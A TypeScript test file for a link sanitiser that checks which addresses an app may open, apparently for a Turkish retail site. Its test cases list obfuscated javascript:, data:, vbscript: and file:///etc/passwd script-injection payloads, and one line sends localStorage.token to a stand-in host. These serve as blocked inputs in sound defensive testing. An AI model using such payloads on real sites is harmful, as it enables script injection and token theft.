import { openableAddress, type LinkScheme } from './addresses';
import { setDiagnosticsSink } from './diagnostics';

const lines: string[] = [];
beforeEach(() => {
  lines.length = 0;
  const note = (...parts: unknown[]) => lines.push(parts.join(' '));
  setDiagnosticsSink({ debug: note, warn: note, error: note });
});

describe('the address rule', () => {
  // what the rule hands on (null: nothing opens), with the schemes the caller allows
  it.each<[string, readonly LinkScheme[], string | null]>([
    ['https://www.vusk.com.tr/kampanyalar?yil=2026#bahar', [], 'https://www.vusk.com.tr/kampanyalar?yil=2026#bahar'],
    ['http://magaza.vusk.com.tr/', [], 'http://magaza.vusk.com.tr/'],
    ['HTTPS://www.vusk.com.tr/', [], 'HTTPS://www.vusk.com.tr/'],
    ['  https://www.vusk.com.tr/\n', [], 'https://www.vusk.com.tr/'],
    ['ht\ttps://www.vusk.com.tr/', [], 'https://www.vusk.com.tr/'],
    ['tel:4441111', ['tel'], 'tel:4441111'],
    ['mailto:destek@vusk.com.tr?subject=', ['mailto'], 'mailto:destek@vusk.com.tr?subject='],
    ['sms:+905321234567', ['sms'], 'sms:+905321234567'],
    ['whatsapp://wa.me/+904440000', ['whatsapp'], 'whatsapp://wa.me/+904440000'],
    ['https://api.whatsapp.com/send?phone=%2B904440000', ['whatsapp'], 'https://api.whatsapp.com/send?phone=%2B904440000'],
    // the linking schemes open only where the caller names them
    ['tel:4441111', [], null],
    ['mailto:destek@vusk.com.tr', [], null],
    ['sms:+905321234567', ['tel'], null],
    ['whatsapp://wa.me/+904440000', ['tel', 'mailto'], null],
    // never, whatever the caller allows
    ['javascript:alert(document.domain)', ['tel', 'mailto', 'sms', 'whatsapp'], null],
    ['JaVaScRiPt:alert(1)', [], null],
    ['  javascript:alert(1)', [], null],
    ['\u0000\u001f javascript:alert(1)', [], null],
    ['java\tscript:alert(1)', [], null],
    ['java\nscr\ript:alert(1)', [], null],
    ['javascript\t:alert(1)', [], null],
    ['data:text/html,<script>alert(1)</script>', [], null],
    [' DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==', [], null],
    ['file:///etc/passwd', [], null],
    ['FILE:///sdcard/', [], null],
    ['blob:https://www.vusk.com.tr/5f0c4e0a-1b2c-4d5e-8f90-123456789abc', [], null],
    ['vbscript:msgbox(1)', [], null],
    ['VbScript:msgbox(1)', [], null],
    ['intent://scan/#Intent;scheme=zxing;end', [], null],
    ['\u0001Intent://scan/#Intent;end', [], null],
    ['about:blank', [], null],
    // not absolute: nothing to open
    ['/kampanyalar', [], null],
    ['www.vusk.com.tr', [], null],
    ['', [], null],
  ])('%j with %j: %j', (raw, schemes, opened) => {
    expect(openableAddress(raw, schemes)).toBe(opened);
    expect(lines).toHaveLength(opened === null ? 1 : 0);
    if (opened === null) expect(lines[0]).toMatch(/^address not opened: /);
  });

  it('logs the scheme, never the address', () => {
    openableAddress('javascript:fetch("//x.example/?t="+localStorage.token)');
    expect(lines).toEqual(['address not opened: scheme "javascript"']);
  });
});
